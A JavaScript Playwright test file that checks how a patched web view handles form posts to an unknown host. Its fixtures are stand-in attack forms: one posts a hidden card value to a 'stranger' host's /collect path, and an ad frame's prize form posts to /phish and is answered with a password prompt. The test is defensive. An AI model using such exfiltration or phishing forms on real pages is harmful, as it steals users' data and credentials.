// @ts-check
// A form post to a host the app does not keep gets an empty 204 from the
// patched web view (Android asks nothing else about posts). What that answer
// does to the page is Chromium's navigation code, the same in the System
// WebView as here: a 204 commits nothing, so the page stays where it was,
// document, script state and typed text included. A 200 to the same post,
// for contrast, replaces the page: the check can tell.
import assert from 'node:assert/strict';
import { after, before, beforeEach, describe, it } from 'node:test';

import { launchChromium } from '../scripts/preview/chromium.mjs';
import { PHONE_PORTRAIT } from '../scripts/preview/standInService.mjs';

const SERVICE = 'https://accounts.velmora.test';
const FRAME_HOST = 'https://ads.example.net';
const STRANGER = 'https://stranger.example';
const PAGE_ADDRESS = `${SERVICE}/quilenos/home.html`;

// A page of ours with its own form to the stranger, and a frame of another
// host whose form targets the whole page.
const SERVICE_PAGE = `<!doctype html>
<meta name="viewport" content="width=device-width">
<title>Home</title>
<h1>Signed in</h1>
<input id="note" aria-label="Note">
<form method="post" action="${STRANGER}/collect">
  <input type="hidden" name="card" value="4111">
  <button>Send to the stranger</button>
</form>
<iframe src="${FRAME_HOST}/frame.html" title="Ad" width="300" height="80"></iframe>
<script>window.loadedAt = Date.now();</script>`;
const FRAME_PAGE = `<!doctype html>
<form method="post" action="${STRANGER}/phish" target="_top">
  <button>Claim your prize</button>
</form>`;

describe('a top-level form post answered 204 in Chromium', () => {
  /** @type {import('playwright-core').Browser} */
  let browser;
  /** @type {import('playwright-core').Page} */
  let page;
  /** What the stranger answers a post with. */
  let strangerStatus = 204;
  /** @type {string[]} */
  let posts;

  before(
    async () => {
      browser = await launchChromium();
      const context = await browser.newContext({ viewport: PHONE_PORTRAIT });
      context.setDefaultTimeout(15_000);
      await context.route('**/*', async (route, request) => {
        const url = new URL(request.url());
        const html = (/** @type {string} */ body) => route.fulfill({ status: 200, contentType: 'text/html', body });
        if (url.origin === SERVICE && url.pathname === '/quilenos/home.html') return html(SERVICE_PAGE);
        if (url.origin === FRAME_HOST && url.pathname === '/frame.html') return html(FRAME_PAGE);
        if (url.origin === STRANGER && request.method() === 'POST') {
          posts.push(url.pathname);
          return strangerStatus === 204
            ? route.fulfill({ status: 204, body: '' })
            : html('<!doctype html><title>Stranger</title><h1>Enter your password</h1>');
        }
        return route.abort('blockedbyclient');
      });
      page = await context.newPage();
    },
    { timeout: 60_000 },
  );

  after(async () => {
    await browser?.close();
  });

  beforeEach(async () => {
    posts = [];
    strangerStatus = 204;
    await page.goto(PAGE_ADDRESS);
    await page.getByRole('textbox', { name: 'Note' }).fill('typed before');
  });

  /**
   * Whether the page is the same document it was before the post.
   *
   * @param {number} loadedAt what the document's script wrote when it ran
   */
  async function samePageAsBefore(loadedAt) {
    return (
      page.url() === PAGE_ADDRESS &&
      (await page.evaluate(() => /** @type {any} */ (window).loadedAt)) === loadedAt &&
      (await page.getByRole('textbox', { name: 'Note' }).inputValue()) === 'typed before'
    );
  }

  /**
   * Submits the form of `where`, waits until the stranger has the post and a moment more.
   *
   * @param {string} where
   */
  async function submit(where) {
    const frame = where === 'frame' ? page.frameLocator('iframe[title="Ad"]') : page;
    const button = where === 'frame' ? 'Claim your prize' : 'Send to the stranger';
    await frame.getByRole('button', { name: button }).click();
    for (let tries = 0; posts.length === 0 && tries < 100; tries += 1) await page.waitForTimeout(50);
    assert.equal(posts.length, 1, 'the post reached the stranger');
    // Long enough for a response that commits to have replaced the page.
    await page.waitForTimeout(500);
  }

  for (const where of ['page', 'frame']) {
    it(`leaves the page where it was, for the ${where}'s form`, async () => {
      const loadedAt = await page.evaluate(() => /** @type {any} */ (window).loadedAt);
      await submit(where);
      assert.equal(await samePageAsBefore(loadedAt), true);
      assert.equal(await page.getByRole('heading', { name: 'Signed in' }).isVisible(), true);
    });
  }

  it('shows the stranger\'s page when the same post is answered 200, so the check above can tell', async () => {
    strangerStatus = 200;
    const loadedAt = await page.evaluate(() => /** @type {any} */ (window).loadedAt);
    await submit('page');
    await page.getByRole('heading', { name: 'Enter your password' }).waitFor();
    assert.equal(await samePageAsBefore(loadedAt).catch(() => false), false);
  });
});
